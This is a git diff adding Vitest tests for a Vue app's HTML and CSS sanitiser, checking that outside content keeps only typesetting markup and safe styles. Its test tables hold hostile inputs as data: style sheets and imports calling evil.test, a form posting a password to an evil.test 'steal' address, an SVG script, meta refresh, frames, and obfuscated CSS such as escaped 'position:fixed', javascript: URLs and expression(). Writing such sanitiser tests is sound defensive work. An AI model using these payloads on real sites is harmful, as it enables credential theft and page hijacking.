@@ -1,8 +1,9 @@
 import { describe, expect, it } from 'vitest'
 import { defineComponent, h } from 'vue'
 import { mount } from '@vue/test-utils'
-import { safeHtml, vSafeHtml } from '@/utils/safeHtml'
-import { renderHtml } from '@/utils/markdown/render'
+import { safeHtml, safeStyle, vSafeHtml } from '@/utils/safeHtml'
+import { renderHtml, templates } from '@/utils/markdown/render'
+import styles from '../../fake-service/fixtures/styles.json'
 import type { ContentNode } from '@/utils/markdown/types'
 
 // The two ways the app puts outside HTML on screen.
@@ -110,5 +111,89 @@ describe('safeHtml on a typeset writing', () => {
     expect(card.getAttribute('data-id')).toBe('Mz1')
     expect(card.getAttribute('draggable')).toBe('true')
     expect(root.querySelector('li span[textstyle]')?.textContent).toBe('点')
+  })
+})
+
+describe('safeHtml keeps only what a writing is typeset with', () => {
+  const clean = (html: string) => {
+    const root = document.createElement('div')
+    root.innerHTML = safeHtml(html)
+    return root
+  }
+
+  it.each([
+    ['a style sheet restyling the app', '<style>.van-tabbar{display:none}[src*="token"]{background:url(https://evil.test/)}</style><p>正文</p>', 'style'],
+    ['an imported sheet', '<style>@import url(https://evil.test/a.css);</style><p>正文</p>', 'style'],
+    ['a linked sheet', '<link rel="stylesheet" href="https://evil.test/a.css"><p>正文</p>', 'link'],
+    ['a form posting a password off-site', '<form action="https://evil.test/steal" method="post"><p>正文</p><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
+    ['other controls', '<p>正文</p><textarea>t</textarea><select><option>o</option></select>', 'textarea, select, option'],
+    ['media', '<p>正文</p><video src="https://evil.test/v.mp4"></video><audio src="https://evil.test/a.mp3"></audio>', 'video, audio'],
+    ['SVG with a script', '<p>正文</p><svg><script>globalThis.__pwned = 5</script><circle r="1"/></svg>', 'svg, script, circle'],
+    ['base and meta', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><p>正文</p>', 'base, meta'],
+    ['frames and objects', '<p>正文</p><iframe src="https://evil.test/"></iframe><object data="x"></object><embed src="x">', 'iframe, object, embed'],
+  ])('drops %s', (_name, html, gone) => {
+    const root = clean(html)
+    expect(root.querySelector(gone)).toBeNull()
+    expect(root.querySelector('p')?.textContent).toBe('正文')
+    expect((globalThis as { __pwned?: number }).__pwned).toBeUndefined()
+  })
+
+  it.each([
+    ['a fixed layer', 'position:fixed;inset:0;z-index:9999;background:#fff', 'inset:0;z-index:9999;background:#fff'],
+    ['a sticky one in capitals', 'color:red; POSITION : Sticky ;top:0', 'color:red;top:0'],
+    ['a fixed layer behind an escape', 'posi\\74ion: fixed;color:red', 'color:red'],
+    ['a fixed layer behind a comment', 'position:/* x */fixed;color:red', 'color:red'],
+    ['a fixed layer through a custom property', '--p: fixed; position: var(--p);color:red', 'color:red'],
+    ['a picture from http', 'background:url(http://evil.test/p.png);color:red', 'color:red'],
+    ['a script address', "background-image:url('javascript:alert(1)');color:red", 'color:red'],
+    ['an inline picture', 'background:url(data:image/png;base64,AAAA);color:red', 'color:red'],
+    ['an expression', 'width:expression(alert(1));color:red', 'color:red'],
+    ['an import', '@import url(https://evil.test/a.css);color:red', 'color:red'],
+    ['a behaviour', 'behavior:url(x.htc);color:red', 'color:red'],
+    ['a binding', '-moz-binding:url(https://evil.test/x.xml#x);color:red', 'color:red'],
+  ])('drops %s from a style and keeps the rest', (_name, style, kept) => {
+    expect(safeStyle(style)).toBe(kept)
+    expect(clean(`<section style="${style.replace(/"/g, '&quot;')}">正文</section>`).querySelector('section')?.getAttribute('style')).toBe(kept)
+  })
+
+  it.each([
+    'position:relative;top:2px',
+    'position:absolute !important',
+    'background-attachment:fixed;background-position:center',
+    'background:url("https://pics.test/p.png") no-repeat;font-family:"\\5FAE\\8F6F\\96C5\\9ED1"',
+    'margin:0;',
+  ])('keeps the style %s as written', (style) => {
+    expect(safeStyle(style)).toBe(style)
+  })
+
+  it('drops a style left with nothing, and keeps links, pictures and table parts', () => {
+    const root = clean(
+      '<section style="position:fixed">a</section><a href="https://ok.test/" title="t">链接</a>' +
+        '<table><thead><tr><th colspan="2">头</th></tr></thead><tbody><tr><td rowspan="1">格</td></tr></tbody></table>' +
+        '<pre><code class="language-js">x</code></pre><img src="https://pics.test/p.png" srcset="http://evil.test/p.png 2x">',
+    )
+    expect(root.querySelector('section')?.hasAttribute('style')).toBe(false)
+    expect(root.querySelector('a')?.getAttribute('href')).toBe('https://ok.test/')
+    expect(root.querySelector('th')?.getAttribute('colspan')).toBe('2')
+    expect(root.querySelector('code')?.className).toBe('language-js')
+    expect(root.querySelector('img')?.getAttributeNames().sort()).toEqual(['src'])
+  })
+
+  // Every template of the renderer and of the service's style kinds, with every node type.
+  const kinds = [styles.default.title, styles.default.paragraph, styles.default.divider, ...styles.list]
+  it.each(kinds.map((k) => [k.name, k.style_type, k.template] as const))('keeps everything of the style "%s" (%s)', (_name, type, template) => {
+    const formatter = { ...templates.None, ...templates.MpWriting, [type]: template, global: { body: { header: '<p>头</p>', footer: '<p>尾</p>', style: { fontSize: '16px' } } } }
+    const content: ContentNode[] = [
+      { id: 't', type: 'title', depth: 2, value: '标题', style: { align: 'left' }, skin: {} },
+      { id: 's', type: 'title', depth: 3, value: '小节', style: {}, skin: {} },
+      { id: 'p', type: 'paragraph', skin: {}, children: [{ id: 'l', type: 'paragraph', value: '<p>正文<strong>粗</strong><em>斜</em></p><ol><li><strong>一</strong></li></ol>', style: {}, skin: {} }] },
+      { id: 'd', type: 'divider', style: {}, skin: {} },
+      { id: 'q', type: 'blockquote', value: '<p>引</p>', style: {}, skin: {} },
+      { id: 'i', type: 'image', src: 'https://pics.test/a.png', alt: '图', style: { borderRadius: '5px', width: '100%' }, skin: {} },
+    ]
+    const html = renderHtml({ content, formatter, usign: '1' })
+    const plain = document.createElement('div')
+    plain.innerHTML = html
+    expect(clean(html).innerHTML).toBe(plain.innerHTML)
   })
 })
